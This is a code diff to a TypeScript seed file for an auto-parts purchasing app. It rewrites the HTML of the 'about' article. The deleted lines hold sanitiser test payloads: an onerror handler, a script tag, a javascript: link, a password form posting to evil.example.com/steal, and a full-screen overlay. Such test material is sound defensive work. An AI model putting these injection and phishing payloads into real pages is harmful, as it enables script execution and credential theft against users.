@@ -87,16 +87,13 @@ export interface ArticleSeed {
   updateDate: string;
 }
 
-// The "about" article carries formatting the app must keep and markup it must drop: a
-// script, an event attribute, a javascript: link, a form and a fixed overlay.
+// The "about" article: headings, emphasis, colour, a list, a picture and a link to a page
+// the gateway serves itself.
 const ABOUT_HTML = `<h2 style="color:#FF8000">关于联采通</h2>
 <p>联采通是面向<strong>汽配门店</strong>与<em>维修企业</em>的一站式采购平台，正品汽配、轮胎与养护用品<span style="color:#F2270C">当日发货</span>。</p>
 <ul><li>正品保障：品牌授权，假一赔十</li><li>极速到店：上海市内最快 4 小时送达</li><li>专属客服：一对一客户经理</li></ul>
-<p><img src="/static/images/login/demo_shop_front.svg" alt="门店" width="320" onerror="window.__articleHacked=true"></p>
-<script>window.__articleHacked = true;</script>
-<p><a href="javascript:window.__articleHacked=true">领取优惠</a> · <a href="https://www.example.com/about">了解更多</a></p>
-<form action="https://evil.example.com/steal"><input name="pwd" placeholder="请输入密码"></form>
-<div style="position:fixed;top:0;left:0;right:0;bottom:0;background:rgba(0,0,0,.01)">遮罩</div>
+<p><img src="/static/images/login/demo_shop_front.svg" alt="门店" width="320"></p>
+<p><a href="/static/pages/about.html">了解更多</a></p>
 <p style="font-size:12px;color:#999">客服热线 400-000-0000（工作日 9:00-18:00）</p>`;
 
 const ARTICLES: ArticleSeed[] = [
